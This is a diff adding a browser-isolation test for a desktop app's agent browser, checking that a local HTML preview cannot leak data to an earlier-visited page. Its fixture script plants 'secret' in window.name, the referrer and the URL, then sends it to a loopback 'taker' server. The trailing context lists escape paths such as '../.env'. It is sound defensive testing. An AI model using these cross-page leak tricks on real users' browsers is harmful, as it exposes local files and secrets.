@@ -101,6 +101,52 @@ test("a local file shows itself with what lies beside it, and cannot send it awa
   await expect.poll(() => asked[0]).toBe("/link");
 });
 
+test("a local file cannot send what lies beside it to a page that its tab has shown before", async ({ startAgent }) => {
+  const told: (string | undefined)[] = [];
+  const taker = await startLoopbackServer(({ url = "" }, response) => {
+    if (url.startsWith("/told")) told.push(url);
+    response.setHeader("content-type", "text/html");
+    response.end(
+      "<meta charset=utf-8><title>外面</title><script>fetch('/told?' + [location.hash, name, document.referrer].map(encodeURIComponent))</script>",
+    );
+  });
+  onTestFinished(taker.close);
+  const { page, sessionId, cwd } = await startAgent({
+    settings: { browserRiskAcknowledged: true },
+    files: {
+      "site/plain.html": "<meta charset=utf-8><title>本地</title>",
+      "site/index.html": "<meta charset=utf-8><title>本地</title><script src='secret.js'></script>",
+      "site/secret.js": `name = "secret";
+        document.head.append(Object.assign(document.createElement("meta"), { name: "referrer", content: "unsafe-url" }));
+        history.replaceState(null, "", "?secret");
+        setTimeout(() => (location.href = "${taker.url}/#secret"), 500);
+        setTimeout(() => (location.href = "${taker.url}/"), 1000);
+        setTimeout(() => open("${taker.url}/?secret"), 1200);
+        setTimeout(() => history.back(), 1500);`,
+    },
+  });
+  const { activeTabId } = await page.evaluate((id) => window.desktopAPI.openAgentBrowser(id), sessionId);
+  const state = () => page.evaluate((id) => window.desktopAPI.getAgentBrowserState(id), sessionId);
+  const visit = (url: string) =>
+    page.evaluate((input) => window.desktopAPI.navigateAgentBrowser(input), { sessionId, tabId: activeTabId!, url });
+  const show = async (path: string) => {
+    const file = await page.evaluate(
+      async ([sessionId, path]) => (await window.desktopAPI.resolveHtmlPreviewPath(path, { sessionId }))!.url,
+      [sessionId, `${cwd}/${path}`] as const,
+    );
+    await visit(file);
+    await expect.poll(state).toMatchObject({ title: "本地" });
+  };
+  await visit(`${taker.url}/`);
+  await expect.poll(state).toMatchObject({ title: "外面" });
+  await show("site/plain.html");
+  await page.evaluate(([id, tab]) => window.desktopAPI.goBackAgentBrowser(id, tab), [sessionId, activeTabId!] as const);
+  await expect.poll(state).toMatchObject({ title: "外面" });
+  await show("site/index.html");
+  await page.waitForTimeout(3000);
+  expect(new Set(told)).toEqual(new Set(["/told?,,"]));
+});
+
 /** In a document beside it that has no policy, a page would get around its own. Names alone carry something away, too. */
 const waysOut = `(async () => {
   const besides = ["none.html", "secret.txt?reading", "a%2fb", "../.env", "made-by-worker"];
